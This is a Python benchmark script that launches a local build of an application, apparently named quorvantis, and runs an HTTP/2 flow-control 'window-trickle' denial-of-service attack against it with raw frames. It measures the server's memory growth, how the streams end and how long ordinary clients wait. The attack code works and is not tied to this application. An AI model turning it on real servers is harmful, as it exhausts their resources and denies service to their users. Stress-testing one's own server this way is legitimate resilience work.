#!/usr/bin/env python3
"""The window-trickle attack on the real application, with raw HTTP/2 frames.

Starts build/quorvantis under a private Xvfb with a temporary HOME holding 2,000 received files
(GET /files answers about 1 MB). Then N connections each open with SETTINGS_INITIAL_WINDOW_SIZE=0,
ask 100 GET /files, and give every stream one byte of window every 12 s; with --reconnect a
connection the server ends is opened again at once, so N stay open all along. Meanwhile a new
HTTP/1.1 client asks GET /auth/token and GET /files every second. Prints the server's memory
(RSS) before, at most and after the clients close, what became of the streams, and how long the
new clients waited.

    bench/server_trickle.py [--conns 20 60] [--seconds 60] [--reconnect] [--binary build/quorvantis]
"""
import argparse
import json
import os
import re
import select
import shutil
import socket
import struct
import subprocess
import tempfile
import threading
import time
import urllib.request

ROOT = os.path.dirname(os.path.dirname(os.path.abspath(__file__)))


def frame(kind, flags, stream, payload=b""):
    return struct.pack(">I", len(payload))[1:] + bytes([kind, flags]) + struct.pack(">I", stream) + payload


def literal(name, value):  # HPACK: a literal without indexing, new name; both shorter than 127
    name, value = name.encode(), value.encode()
    return b"\0" + bytes([len(name)]) + name + bytes([len(value)]) + value


class Attacker:
    """One connection with a window of 0 and 100 GET /files."""

    def __init__(self, port, token, streams=100):
        self.sock = socket.create_connection(("127.0.0.1", port))
        self.sock.setblocking(False)
        self.ids = list(range(1, 2 * streams, 2))
        self.buf = b""
        self.statuses, self.resets, self.goaway, self.ended = {}, set(), False, False
        block = b"".join(
            literal(n, v)
            for n, v in [(":method", "GET"), (":scheme", "http"), (":path", "/files"),
                         (":authority", "127.0.0.1"), ("authorization", "Bearer " + token)])
        out = b"PRI * HTTP/2.0\r\n\r\nSM\r\n\r\n" + frame(4, 0, 0, struct.pack(">HI", 4, 0)) + frame(4, 1, 0)
        out += b"".join(frame(1, 5, i, block) for i in self.ids)  # END_STREAM | END_HEADERS
        self.send(out)

    def send(self, data):
        try:
            self.sock.setblocking(True)
            self.sock.settimeout(5)
            self.sock.sendall(data)
        except OSError:
            self.ended = True
        finally:
            self.sock.setblocking(False)

    def trickle(self):
        self.send(b"".join(frame(8, 0, i, struct.pack(">I", 1)) for i in self.ids))

    def read(self):
        while not self.ended:
            try:
                data = self.sock.recv(65536)
            except BlockingIOError:
                break
            except OSError:
                data = b""
            if not data:
                self.ended = True
                break
            self.buf += data
        while len(self.buf) >= 9:
            length = int.from_bytes(self.buf[:3], "big")
            if len(self.buf) < 9 + length:
                break
            kind, stream = self.buf[3], int.from_bytes(self.buf[5:9], "big") & 0x7FFFFFFF
            payload = self.buf[9:9 + length]
            self.buf = self.buf[9 + length:]
            if kind == 1:  # an answer head: nghttp2 sends ":status: 200" as its one indexed byte
                self.statuses.setdefault(stream, payload[:1] == b"\x88")
            elif kind == 3:
                self.resets.add(stream)
            elif kind == 7:
                self.goaway = True

    def close(self):
        self.sock.close()


def rss_mb(pid):
    with open(f"/proc/{pid}/status") as f:
        return int(re.search(r"VmRSS:\s+(\d+)", f.read()).group(1)) / 1024


def fetch(port, path, token=None):
    request = urllib.request.Request(f"http://127.0.0.1:{port}{path}")
    if token:
        request.add_header("Authorization", "Bearer " + token)
    with urllib.request.urlopen(request, timeout=30) as r:
        return r.status, r.read()


def newcomers(port, token, stop, waits, failures):
    while not stop.is_set():
        for path, auth in (("/auth/token", None), ("/files", token)):
            t0 = time.monotonic()
            try:
                status, _ = fetch(port, path, auth)
                ok = status == 200
            except Exception:
                ok = False
            waits.setdefault(path, []).append(time.monotonic() - t0)
            if not ok:
                failures.append(path)
        stop.wait(1)


def attack(pid, port, token, conns, seconds, reconnect):
    stop, waits, failures = threading.Event(), {}, []
    checker = threading.Thread(target=newcomers, args=(port, token, stop, waits, failures))
    checker.start()
    start_rss = rss_mb(pid)
    attackers = [Attacker(port, token) for _ in range(conns)]
    opened, most = conns, start_rss
    t_end, next_trickle = time.monotonic() + seconds, time.monotonic() + 12
    finished = []
    while time.monotonic() < t_end:
        select.select([a.sock for a in attackers if not a.ended] or [], [], [], 0.2)
        for a in attackers:
            a.read()
        if time.monotonic() >= next_trickle:
            for a in attackers:
                if not a.ended:
                    a.trickle()
            next_trickle += 12
        if reconnect:
            for i, a in enumerate(attackers):
                if a.ended:
                    finished.append(a)
                    a.close()
                    attackers[i] = Attacker(port, token)
                    opened += 1
        most = max(most, rss_mb(pid))
    held_rss = rss_mb(pid)
    for a in attackers:
        a.read()
    everyone = finished + attackers
    streams = sum(len(a.ids) for a in everyone)
    ok = sum(sum(a.statuses.values()) for a in everyone)
    other = sum(len(a.statuses) for a in everyone) - ok
    reset = sum(len(a.resets) for a in everyone)
    ended = sum(a.ended or a.goaway for a in everyone)
    for a in attackers:
        a.close()
    stop.set()
    checker.join()
    time.sleep(10)
    after = rss_mb(pid)
    slowest = {p: max(w) for p, w in waits.items()}
    print(f"{conns:5d} conns{' (reconnecting)' if reconnect else '':15s} {opened:6d} opened  RSS {start_rss:7.1f} -> "
          f"most {most:7.1f} (+{most - start_rss:6.1f}), {held_rss:7.1f} at the end, {after:7.1f} 10 s after  "
          f"streams {streams}: {ok} answered 200, {other} otherwise, {reset} reset; {ended} connections ended  "
          f"new clients: {len(failures)} failed, slowest /auth/token {slowest.get('/auth/token', 0):.3f} s, "
          f"/files {slowest.get('/files', 0):.3f} s", flush=True)


def start_xvfb():
    """A private X server; -displayfd tells which display it took. Another one starting at the same
    moment may take the same number first, and this one then ends: it is started again."""
    for _ in range(5):
        r, w = os.pipe()
        xvfb = subprocess.Popen(["Xvfb", "-displayfd", str(w), "-screen", "0", "1280x800x24", "-nolisten", "tcp"],
                                pass_fds=(w,), stdout=subprocess.DEVNULL, stderr=subprocess.DEVNULL)
        os.close(w)
        seen = b""
        while not seen.endswith(b"\n"):
            got = os.read(r, 64)
            if not got:
                break
            seen += got
        os.close(r)
        if seen.endswith(b"\n"):
            return xvfb, ":" + seen.decode().strip()
        xvfb.wait()
    raise SystemExit("Xvfb did not start")


def main():
    ap = argparse.ArgumentParser()
    ap.add_argument("--conns", type=int, nargs="+", default=[20, 60])
    ap.add_argument("--seconds", type=int, default=60)
    ap.add_argument("--reconnect", action="store_true")
    ap.add_argument("--binary", default=os.path.join(ROOT, "build", "quorvantis"))
    args = ap.parse_args()

    home = tempfile.mkdtemp(prefix="quor-trickle-")
    files = os.path.join(home, "Quorvantis", ".quorfiles")
    os.makedirs(files)
    for i in range(2000):
        with open(os.path.join(files, f"IMG_{i:04d}_{'n' * 200}.jpg"), "w") as f:
            f.write("x")
    os.makedirs(os.path.join(home, "tmux"))
    xvfb, display = start_xvfb()
    env = {k: v for k, v in os.environ.items() if k not in ("TMUX", "WAYLAND_DISPLAY")}
    env.update(DISPLAY=display, HOME=home, TMUX_TMPDIR=os.path.join(home, "tmux"), SHELL="/bin/bash")
    log = open(os.path.join(home, "app.log"), "w+")
    app = subprocess.Popen([args.binary], env=env, stdout=log, stderr=subprocess.STDOUT)
    try:
        port = None
        for _ in range(600):
            log.seek(0)
            m = re.search(r"\[Webcam Server\] Listening on \S+:(\d+)", log.read())
            if m:
                port = int(m.group(1))
                break
            time.sleep(0.1)
        if port is None:
            log.seek(0)
            raise SystemExit("the server did not start:\n" + log.read()[-2000:])
        token = json.loads(fetch(port, "/auth/token")[1])["token"]
        size = len(fetch(port, "/files", token)[1])
        time.sleep(5)  # let start-up settle
        print(f"GET /files answers {size} bytes; server pid {app.pid}, port {port}, {args.seconds} s a run", flush=True)
        for conns in args.conns:
            attack(app.pid, port, token, conns, args.seconds, args.reconnect)
    finally:
        app.terminate()
        try:
            app.wait(10)
        except subprocess.TimeoutExpired:
            app.kill()
        subprocess.run(["tmux", "kill-server"], env=env, stderr=subprocess.DEVNULL)
        xvfb.terminate()
        xvfb.wait()
        shutil.rmtree(home, ignore_errors=True)


if __name__ == "__main__":
    main()
